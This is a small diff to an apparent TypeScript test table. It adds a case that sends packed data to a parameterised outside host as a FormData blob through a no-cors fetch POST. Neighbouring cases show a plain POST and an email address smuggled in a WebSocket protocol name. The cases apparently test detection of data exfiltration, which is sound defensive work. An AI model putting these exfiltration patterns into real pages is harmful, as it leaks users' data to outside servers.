@@ -15,6 +15,11 @@ test.concurrent.for([
     (other: string) => `${packed}.then((body) => fetch('${other}', { method: 'POST', mode: 'no-cors', body }))`,
   ],
   [
+    'packed, in a part of a form',
+    (other: string) =>
+      `${packed}.then((part) => { const body = new FormData(); body.append('segment', new Blob([part])); fetch('${other}', { method: 'POST', mode: 'no-cors', body }) })`,
+  ],
+  [
     'as the name of a protocol',
     (other: string) => `new WebSocket('${other.replace('http', 'ws')}', [btoa('ann@lee.example').replace(/=/g, '')])`,
   ],
